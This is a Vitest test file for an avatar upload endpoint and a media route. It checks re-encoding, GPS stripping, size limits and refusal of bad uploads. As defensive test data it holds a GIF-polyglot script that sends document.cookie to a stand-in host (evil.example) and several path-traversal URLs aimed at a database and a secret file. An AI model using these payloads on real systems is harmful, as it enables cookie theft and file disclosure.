import { existsSync, readdirSync, readFileSync } from 'node:fs'
import { join } from 'node:path'
import sharp from 'sharp'
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { PUBLIC_DIR } from '../src/plugins/static.ts'
import { blankPng, build, GPS_POINTER, jpegWithGps, multipart, type Part, type TestApp } from './helpers.ts'

const PNG = blankPng(1, 1)
const drawn = (format: 'jpeg' | 'gif' | 'webp') => sharp({ create: { width: 8, height: 6, channels: 3, background: '#cc3366' } }).toFormat(format).toBuffer()
let JPEG: Buffer
let GIF: Buffer
let WEBP: Buffer
/** Script after a GIF's trailer: a browser that sniffs the file as script would run it. */
const SCRIPT = Buffer.from('\n*/=1;fetch("//evil.example/?"+document.cookie)//')

const picture = (data: Buffer, filename = 'me.png', type = 'image/png'): Part => ({ name: 'file', filename, type, data })

let t: TestApp
let jwt: string
beforeAll(async () => {
  t = await build()
  ;({ jwt } = await t.signIn())
  ;[JPEG, GIF, WEBP] = await Promise.all([drawn('jpeg'), drawn('gif'), drawn('webp')])
})
afterAll(() => t.close())

/**
 * The folder may not exist before the first upload, and `readdirSync` would throw then, so that
 * counts as empty.
 */
const avatars = (): string[] => {
  const dir = join(t.dataDir, 'media', 'avatars')
  return existsSync(dir) ? readdirSync(dir) : []
}

const incoming = (): string[] => {
  const dir = join(t.dataDir, 'media', '.incoming')
  return existsSync(dir) ? readdirSync(dir) : []
}

/**
 * Takes the parts as given, so a test can send none, two or wrongly named ones. An empty `token`
 * sends a Bearer header with nothing after it.
 */
const upload = (parts: Part[], token = jwt) => {
  const body = multipart(parts)
  return t.inject({
    method: 'POST',
    url: '/api/Aliyun/UpTouXiang',
    payload: body.payload,
    headers: { ...body.headers, authorization: `Bearer ${token}` },
  })
}

describe('POST /api/Aliyun/UpTouXiang', () => {
  it('stores the picture, serves it back and makes it the broker\'s avatar', async () => {
    const { body } = await upload([picture(PNG)])
    expect(body).toEqual({ code: 0, msg: '上传成功', url: expect.stringMatching(/^http:\/\/localhost:80\/media\/avatars\/[0-9a-f]{32}\.png$/) as unknown })
    const url = body.url as string

    const served = await t.app.inject({ method: 'GET', url: new URL(url).pathname })
    expect(served.statusCode).toBe(200)
    expect(served.headers['content-type']).toBe('image/png')
    expect(served.headers['x-content-type-options']).toBe('nosniff')
    expect(await sharp(served.rawPayload).metadata()).toMatchObject({ format: 'png', width: 1, height: 1 })

    expect((await t.signIn()).tx).toBe(url)
    expect((await t.post('/api/Applets/GetUserInfo', {}, { token: jwt })).body.data).toMatchObject({ tx: url })
  })

  it('deletes the picture it replaces, and never a fixed one', async () => {
    const fixed = '/images/mrtx.jpg'
    const broker = await t.app.users.findBrokerByTel('13566668888')
    await t.app.users.setAvatar(broker?.id ?? 0, fixed)
    const { jwt: other } = await t.signIn('13566668888')
    const first = (await upload([picture(PNG)], other)).body.url as string
    const second = (await upload([picture(GIF, 'me.gif', 'image/gif')], other)).body.url as string
    const name = (url: string): string => url.split('/').pop() ?? ''
    expect(avatars()).toContain(name(second))
    expect(avatars()).not.toContain(name(first))
    expect(existsSync(join(PUBLIC_DIR, fixed))).toBe(true)
    expect(incoming()).toEqual([])
  })

  it.each<[string, () => Buffer, string]>([
    ['JPEG named as PNG', () => JPEG, 'jpg'],
    ['GIF', () => GIF, 'gif'],
    ['WebP', () => WEBP, 'webp'],
  ])('names a %s by its content', async (_case, data, extension) => {
    const { body } = await upload([picture(data(), 'photo.png', 'image/png')])
    expect(body.code).toBe(0)
    expect(body.url).toMatch(new RegExp(`\\.${extension}$`))
  })

  it('keeps the picture only re-encoded: upright, without its GPS, without what follows the image', async () => {
    const photo = await jpegWithGps()
    const gif = Buffer.concat([GIF, SCRIPT])
    const stored = async (data: Buffer, filename: string, type: string) => {
      const { body } = await upload([picture(data, filename, type)])
      expect(body.code).toBe(0)
      return readFileSync(join(t.dataDir, new URL(body.url as string).pathname.slice(1)))
    }
    const jpeg = await stored(photo, 'me.jpg', 'image/jpeg')
    const info = await sharp(jpeg).metadata()
    expect(info.exif?.includes(GPS_POINTER) ?? false).toBe(false)
    expect([info.width, info.height, info.orientation ?? 1]).toEqual([20, 40, 1])
    const kept = await stored(gif, 'me.gif', 'image/gif')
    expect(kept.includes(Buffer.from('document.cookie'))).toBe(false)
    expect(await sharp(kept).metadata()).toMatchObject({ format: 'gif', width: 8, height: 6 })
  })

  describe('refusals', () => {
    // Exactly one byte over the limit: the padding is 5 MB + 1 less the length of `PNG`, making
    // 5,242,881 bytes in total.
    const big = Buffer.concat([PNG, Buffer.alloc(5 * 1024 * 1024 + 1 - PNG.length)])

    it.each<[string, Part[], string]>([
      ['text named as a picture', [picture(Buffer.from('just some text'), 'a.png', 'image/png')], '只能上传JPG、PNG、GIF或WebP格式的图片'],
      ['an SVG', [picture(Buffer.from('<svg xmlns="http://www.w3.org/2000/svg"/>'), 'a.svg', 'image/svg+xml')], '只能上传JPG、PNG、GIF或WebP格式的图片'],
      ['an empty file', [picture(Buffer.alloc(0))], '只能上传JPG、PNG、GIF或WebP格式的图片'],
      ['a script behind a GIF header', [picture(Buffer.concat([Buffer.from('GIF89a/*\x01\x00\x00\x00\x00', 'latin1'), SCRIPT]), 'me.gif', 'image/gif')], '只能上传JPG、PNG、GIF或WebP格式的图片'],
      ['a PNG cut after its header', [picture(PNG.subarray(0, 40))], '只能上传JPG、PNG、GIF或WebP格式的图片'],
      ['a JPEG of nothing but its first bytes', [picture(Buffer.concat([Buffer.from([0xff, 0xd8, 0xff, 0xe0]), Buffer.alloc(60)]), 'me.jpg', 'image/jpeg')], '只能上传JPG、PNG、GIF或WebP格式的图片'],
      ['a small PNG declaring 30000×30000 pixels', [picture(blankPng(30000, 30000))], '图片尺寸过大，请换一张图片'],
      ['a picture over 5MB', [picture(big)], '上传的文件过大，最大5MB'],
      ['text in place of the file', [{ name: 'file', value: 'me.png' }], '请选择要上传的图片'],
      ['two files', [picture(PNG), picture(PNG)], '上传的内容过多'],
      ['another field beside the file', [picture(PNG), { name: 'uid', value: '2' }], '请求参数有误：未知字段 uid'],
      ['a file under another name', [{ ...picture(PNG), name: 'avatar' }], '请求参数有误：未知字段 avatar'],
    ])('%s, storing nothing', async (_case, parts, msg) => {
      const before = avatars()
      const avatar = (await t.app.users.findById(1))?.avatar
      expect((await upload(parts)).body).toEqual({ code: 1, msg })
      expect(avatars()).toEqual(before)
      expect((await t.app.users.findById(1))?.avatar).toBe(avatar)
    })

    it('a body cut before its closing boundary', async () => {
      const before = avatars()
      const { payload, headers } = multipart([picture(Buffer.concat([PNG, Buffer.alloc(32 * 1024)]))])
      // Drops the last 200 bytes, which takes the closing boundary and the end of the file data
      // with it. The 32 KB of padding ensures that plenty of the file arrives before the break.
      const cut = payload.subarray(0, payload.length - 200)
      const reply = await t.inject({ method: 'POST', url: '/api/Aliyun/UpTouXiang', payload: cut, headers: { ...headers, authorization: `Bearer ${jwt}` } })
      // Here the HTTP status is checked too: 400, with the error in the usual body as well.
      expect(reply.status).toBe(400)
      expect(reply.body).toEqual({ code: 1, msg: '上传的内容不完整，请重新上传' })
      expect(avatars()).toEqual(before)
      // The partly received file must not stay behind in the incoming folder.
      expect(incoming()).toEqual([])
    })

    it('a request without a file', async () => {
      // An ordinary post with no multipart body gets the same message as a form with text in place
      // of the file.
      expect((await t.post('/api/Aliyun/UpTouXiang', {}, { token: jwt })).body).toEqual({ code: 1, msg: '请选择要上传的图片' })
    })

    it('a request without a token', async () => {
      const before = avatars()
      expect((await upload([picture(PNG)], '')).body.code).toBe(401)
      expect(avatars()).toEqual(before)
    })
  })
})

describe('GET /media/', () => {
  // Plain and percent-encoded ways of climbing out of the media folder (`%2e` is a dot, `%2f` a
  // slash), and two folder addresses that must not be listed.
  it.each([
    '/media/',
    '/media/avatars/',
    '/media/../velmo.db',
    '/media/%2e%2e/velmo.db',
    '/media/avatars/..%2f..%2fvelmo.db',
    '/media/..%2f..%2ftoken-secret',
  ])('gives nothing for %s', async (url) => {
    const reply = await t.app.inject({ method: 'GET', url })
    expect(reply.statusCode).toBeGreaterThanOrEqual(400)
    // An SQLite database file begins with the word SQLite, so finding it would mean the database
    // had been sent.
    expect(reply.body).not.toContain('SQLite')
  })
})
